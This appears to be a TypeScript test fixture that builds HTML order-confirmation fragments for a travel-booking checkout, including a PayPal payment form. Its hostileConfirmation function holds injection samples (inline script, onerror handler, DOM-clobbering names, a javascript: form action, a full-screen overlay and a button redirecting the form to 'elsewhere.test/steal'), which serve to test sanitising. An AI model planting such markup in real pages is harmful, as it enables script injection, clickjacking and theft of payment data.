/**
 * Order confirmation fragments: written from the descriptions alone (a form `bookform` holding the
 * fields to send, a PayPal one with the payment site's address), the stand-in's own, and a hostile
 * one.
 */
import { confirmationFragment } from '../../../agency/routes/checkout';
import { propertyFieldPairs, propertyFields } from './field-names';

export const payPalAddress = 'https://www.paypal.test/cgi-bin/webscr';

/** A confirmation with a form `bookform` and its fields, PayPal's among them. */
export function partsOnlyConfirmation(action = payPalAddress, names?: readonly string[]): string {
  return [
    '<table><tr><td>Flight Beijing - Shanghai</td><td>USD 138</td></tr></table>',
    `<form name="bookform" id="bookform" method="post" action="${action}">`,
    '<input type="hidden" name="invoice" value="LW-12">',
    '<input type="hidden" name="amount" value="138">',
    propertyFields(names),
    '<select name="currency_code"><option value="USD" selected>USD</option></select>',
    '<textarea name="comments">Window seat, please</textarea>',
    '</form>',
  ].join('');
}

/** What the Parts-only form sends, in order. */
export const partsOnlyConfirmationFields = (names?: readonly string[]): Array<[string, string]> => [
  ['invoice', 'LW-12'],
  ['amount', '138'],
  ...propertyFieldPairs(names),
  ['currency_code', 'USD'],
  ['comments', 'Window seat, please'],
];

export const standInConfirmation = (payment: 'cc' | 'ppec' | 'cod2' = 'cc'): string =>
  confirmationFragment(
    { token: 'T0ken_0123456789abcdefghijklmnopq', payment, card_last_four: '1111', card_expiry: '09/30', dollars: 138 },
    [{ kind: 'flight', title: 'Flight Beijing - Shanghai', details: ['MU 5101'], dollars: 138 }],
  );

/** The Parts-only confirmation with everything that must not run, cover or redirect it. */
export function hostileConfirmation(action = payPalAddress, names?: readonly string[]): string {
  return [
    '<script>window.markupRan = 1</script>',
    '<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>',
    '<style>.confirm-button { display: none !important }</style>',
    '<img src="x:none" onerror="window.markupRan = 2" name="getElementById">',
    '<form name="cookie" id="decoy" action="javascript:window.markupRan = 3"><input name="x" value="y"></form>',
    partsOnlyConfirmation(action, names).replace(
      '</form>',
      '<button formaction="https://elsewhere.test/steal" formtarget="_top" onclick="window.markupRan = 4">Pay</button></form>',
    ),
  ].join('');
}
